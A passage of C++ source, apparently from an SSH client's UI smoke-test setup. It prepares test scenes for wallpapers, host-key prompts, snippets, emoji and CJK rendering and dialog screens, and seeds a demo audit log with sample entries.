  std::vector<std::uint8_t> px(std::size_t(n) * n * 4);
  for (int i = 0; i < n; i++) {
    for (int j = 0; j < n; j++) {
      std::uint8_t* q = &px[(std::size_t(i) * n + j) * 4];
      const bool ring = std::abs(std::hypot(i - 48.0, j - 48.0) - 30) < 3;
      q[0] = std::uint8_t(ring ? 70 : 18 + j / 6);
      q[1] = std::uint8_t(ring ? 150 : 34 + i / 5);
      q[2] = std::uint8_t(ring ? 140 : 52);
      q[3] = 255;
    }
  }
  auto png = theme::EncodePNG(px.data(), n, n);
  if (!png) return core::Fail(png.error());
  const std::string tile = (std::filesystem::path(c.DataDir) / "smoke-tile.png").string();
  if (FILE* fp = std::fopen(tile.c_str(), "wb")) {
    const bool ok = std::fwrite(png->data(), 1, png->size(), fp) == png->size();
    if (std::fclose(fp) != 0 || !ok) return core::Fail("write " + tile);
  } else {
    return core::Fail("open " + tile);
  }
  return tile;
}

// The wallpaper scenes: fitted, tiled, light, in a pop-out window, under the
// privacy mask.
static core::Status prepareWallpaperSmokeScene(Controller& c, std::string_view scene) {
  c.StageMode = 0;
  theme::BackdropConfig cfg = backdropConfig(c);
  if (scene == "wallpaper-contain") cfg.WallpaperFit_ = "contain";
  if (scene == "wallpaper-tile") {
    auto tile = writeSmokeTile(c);
    if (!tile) return core::Fail(tile.error());
    cfg.WallpaperPath = *tile;
    cfg.WallpaperFit_ = "tile";
    cfg.WallpaperBlur = 0;
  }
  SetBackdropConfig(c, cfg);
  if (scene.ends_with("-light")) SetDarkMode(c, false, false);
  if (scene.starts_with("wallpaper-pop-out")) {
    if (auto s = c.ActiveSession(); s && c.Hooks.popOut) c.Hooks.popOut(s);
  }
  if (scene == "wallpaper-mask") SetPrivacyMask(c, true);
  return core::Ok();
}

// The host key question, for a new key or a changed one.
static void prepareHostKeySmokeScene(Controller& c, std::string_view scene) {
  PendingHostKeyDialog d;
  d.Prompt.HostPort = "203.0.113.24:22";
  d.Prompt.KeyType = "ssh-ed25519";
  d.Prompt.Fingerprint = "SHA256:q8Xk2n0YJfPz7mB4Vd1LhRw9TgC3sUe6aKiN5oHbE0c";
  if (scene == "host-key-changed") {
    d.Prompt.Mismatch = true;
    d.Prompt.OldFingerprint = "SHA256:Zr4TfW1mQe8yL0pCkV7nXa2sBd9uJh5gIoN3tEwRc6M";
  }
  d.ReplyCh = std::make_shared<core::ReplyChan<ssh::HostKeyDecision>>();
  connectState(c).Gate->PendingHostKey = std::move(d);
  if (scene.ends_with("-light")) SetDarkMode(c, false, false);
}

// The snippet drawer's editor or run view of the first snippet with a
// placeholder.
static void prepareSnippetSmokeScene(Controller& c, std::string_view scene) {
  c.StageMode = 0;
  openSnippetsFor(c, nullptr);
  // The first snippet with a placeholder (the seeded ones have them).
  core::Snippet s;
  for (const auto& sn : c.Snippets) {
    if (!core::ExtractSnippetVars(sn.Template).empty()) {
      s = sn;
      break;
    }
  }
  auto& d = snippetsState(c).Drawer;
  if (scene == "snippets-editor")
    d.OpenEditEditor(s);
  else
    d.PrepareRun(s, snippetTargets(c, c.ActiveSession()));
}

// Emoji (beyond U+FFFF, and of the Basic Multilingual Plane: ✅ ⭐ ☕,
// U+2764 with U+FE0F, and with U+FE0E as text), a CJK Extension B character
// and mathematical letters: a tab named like a host, a line of terminal
// output and a snippet.
static core::Status prepareAstralSmokeScene(Controller& c, std::string_view scene) {
  c.StageMode = 0;
  if (auto s = c.ActiveSession()) {
    s->Title = "🚀 发布机 ⭐ 𠀋 web-01";
    if (s->Term)
      s->Term->Feed("\r\n\x1b[1;32m部署完成\x1b[0m ✅ 🚀 🎉 𠀋 𝔘𝔫𝔦 → ok 👍 ⭐ ☕ \xE2\x9D\xA4\xEF\xB8\x8F \xE2\x9D\xA4\xEF\xB8\x8E\r\n");
  }
  core::Snippet sn;
  sn.Category = "部署 📦";
  sn.Title = "✅ 🚀 发布 𠀋 分支 ⭐";
  sn.Template = "git push origin main  # 🚀 𠀋 ✅ \xE2\x9D\xA4\xEF\xB8\x8F";
  auto saved = c.Store->SaveSnippet(core::Context::Background(), sn);
  if (!saved) return core::Fail(saved.error());
  c.Snippets.insert(c.Snippets.begin(), *saved);
  // Kana and Hangul in a command line: none is in the first atlas, and the
  // line still keeps the monospace face once the atlas has them. (Written
  // as escapes: they are the scene's data, not the interface's text.)
  core::Snippet cjk;
  cjk.Category = "部署 📦";
  cjk.Title = "部署通知";
  cjk.Template = "echo '\u30C7\u30D7\u30ED\u30A4\u5B8C\u4E86 \u00B7 \uBC30\uD3EC \uC644\uB8CC \u00B7 部署完成'";
  auto savedCJK = c.Store->SaveSnippet(core::Context::Background(), cjk);
  if (!savedCJK) return core::Fail(savedCJK.error());
  c.Snippets.insert(c.Snippets.begin() + 1, *savedCJK);
  if (scene.starts_with("astral-snippets")) openSnippetsFor(c, nullptr);
  if (scene.ends_with("-light")) SetDarkMode(c, false, false);
  return core::Ok();
}

core::Status prepareSmokeScene(Controller& c, std::string_view scene) {
  if (scene.starts_with("sync-") && scene != "sync-conflicts") {
    prepareSyncPageSmokeScene(c, scene);
    return core::Ok();
  }
  if (scene.starts_with("files-")) return prepareFilesSmokeScene(c, scene);
  if (isImportSmokeScene(scene)) return prepareImportSmokeScene(c, scene);
  if (scene.starts_with("ai-copilot-")) return prepareCopilotSmokeScene(c, scene);
  if (scene.starts_with("keys-") && scene != "keys-dialog") return prepareKeysSmokeScene(c, scene);
  if (scene == "settings-terminal" || scene == "settings-general" || scene == "settings-data" ||
      scene == "settings-wallpaper" || scene == "settings-search" ||
      (scene.ends_with("-light") && (scene.starts_with("settings") || scene.starts_with("about")))) {
    return prepareSettingsSmokeScene(c, scene);
  }
  if (scene == "compact-nav") {
    c.compactNavRequested = true;
  } else if (scene == "pop-out") {
    c.StageMode = 0;
    if (auto s = c.ActiveSession(); s && c.Hooks.popOut) c.Hooks.popOut(s);
  } else if (scene == "quit-guard") {
    prepareQuitGuardSmokeScene(c);
  } else if (scene == "terminal" || scene == "wallpaper") {
    c.StageMode = 0;
  } else if (scene.starts_with("wallpaper-")) {
    if (auto st = prepareWallpaperSmokeScene(c, scene); !st) return st;
  } else if (scene.starts_with("host-key")) {
    prepareHostKeySmokeScene(c, scene);
  } else if (scene.starts_with("file-chooser")) {
    return prepareChooserSmokeScene(c, scene);
  } else if (scene == "vibrancy") {
    c.StageMode = 0;
    theme::BackdropConfig cfg = *SharedDefaultBackdrop();
    cfg.Mode = "auto";
    cfg.ChassisOpacity = 0.36f;
    cfg.IslandOpacity = 0.58f;
    cfg.TerminalOpacity = 0.64f;
    SetBackdropConfig(c, cfg);
  } else if (scene == "split") {
    if (auto s = c.ActiveSession()) SplitSessionPane(c, s, SplitAxis::SideBySide);
  } else if (scene == "sftp") {
    c.StageMode = 1;
    c.SftpRightSide = true;
  } else if (scene == "keys") {
    c.SwitchActiveTab(0);
    c.SwitchHubSection(1);
  } else if (scene == "keys-dialog") {
    c.SwitchActiveTab(0);
    c.SwitchHubSection(1);
    KeyModalState st;
    st.Name = "velmora-ed25519";
    OpenKeyModal(c, std::move(st));
  } else if (scene == "tunnels") {
    c.SwitchActiveTab(0);
    c.SwitchHubSection(2);
    forwardsState(c).TunnelsSub = 1;
  } else if (scene.starts_with("tunnel-")) {
    if (auto st = prepareTunnelSmokeScene(c, scene); !st) return st;
  } else if (scene == "transfers") {
    c.ShowTransfers = true;
  } else if (scene == "settings") {
    c.OpenSettings();
  } else if (scene == "about" || scene == "settings-mcp" || scene == "settings-sync" || scene == "settings-ai") {
    if (scene == "settings-sync") prepareSyncSmokeScene(c, scene);
    if (scene == "settings-ai") prepareAISmokeScene(c, scene);
    c.OpenSettings();
    c.SettingsPage = scene == "about"           ? SettingsPageKey::About
                     : scene == "settings-mcp"  ? SettingsPageKey::MCP
                     : scene == "settings-sync" ? SettingsPageKey::Sync
                                                : SettingsPageKey::AI;
  } else if (scene == "new-host") {
    OpenNewHostModal(c);
  } else if (scene == "snippets") {
    c.StageMode = 0;
    openSnippetsFor(c, nullptr);
  } else if (scene == "snippets-editor" || scene == "snippets-run") {
    prepareSnippetSmokeScene(c, scene);
  } else if (scene.starts_with("astral")) {
    if (auto st = prepareAstralSmokeScene(c, scene); !st) return st;
  } else if (scene == "server-info") {
    c.ServerInfoModalOpen = true;
  } else if (scene == "sync-conflicts") {
    prepareSyncSmokeScene(c, scene);
  } else if (scene == "ai-inline" || scene == "ai-copilot") {
    return prepareAISmokeScene(c, scene);
  } else if (scene.starts_with("palette") || scene == "hosts-light") {
    return preparePaletteSmokeScene(c, scene);
  } else if (scene == "conflict" || scene.starts_with("paste") || scene == "close-guard" || scene == "name-prompt" ||
             scene == "permissions" || scene.starts_with("restore-snapshot")) {
    prepareDialogSmokeScene(c, scene);
  }
  // The first frame makes the active session the telemetry target when its
  // numbers are shown; marked now, the first tick already samples it.
  if (auto s = c.ActiveSession()) c.visibleMetrics.store(s.get());
  return core::Ok();
}

}  // namespace workspace

namespace workspace {

core::Status seedSmokeAudit(const std::string& auditPath) {
  audit::Logger log = audit::NewLogger(auditPath);
  struct Demo {
    const char *source, *action, *host, *summary;
  } demo[] = {
      {"cli", "list_remote_files", "192.0.2.15", "列出应用日志目录"},
      {"ai", "terminal_send", "localhost", "L0 · dir"},
      {"mcp", "exec", "192.0.2.15", "查询服务状态"},
  };
  for (const auto& d : demo) {
    audit::Entry e;
    e.Source = d.source;
    e.Action = d.action;
    e.Host = d.host;
    e.Summary = d.summary;
    if (auto r = log.Append(e); !r) return core::Fail(r.error());
  }
  return core::Ok();
}

}  // namespace workspace
